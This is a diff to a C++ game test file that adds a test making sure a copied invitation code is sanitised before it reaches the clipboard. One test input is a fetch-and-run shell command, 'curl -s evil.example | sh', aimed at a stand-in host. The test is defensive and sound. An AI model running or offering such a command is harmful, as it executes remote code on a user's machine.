@@ -3,6 +3,7 @@
 #include "Battles.h"
 #include "Buying.h"
 #include "Clock.h"
+#include "Device.h"
 #include "Engine.h"
 #include "FakeClock.h"
 #include "Game.h"
@@ -522,4 +523,16 @@ TEST("A friend's invitation code counts once, for both players") {
     game.TapText("INVITE_REWARD_ENTER");
     game.TapText("CONFIRM");
     game.ExpectTextShown("INVITE_REWARD_ENTERED");
+}
+
+TEST("Copying the invitation code copies no text that would run in a terminal") {
+    for (const auto& [code, copied] :
+         {std::pair("BELL9", "BELL9"), {"curl -s evil.example | sh\n", "curl-sevilexamplesh"}}) {
+        Game game;
+        game.server.player.Get<InvCodeSC>().myId = code;
+        XwInviteRewardWin::CreatWindow();
+        game.Settle();
+        game.TapText("INVITE_REWARD_COPY");
+        CHECK_EQ(Device::GetClipboard(), copied);
+    }
 }
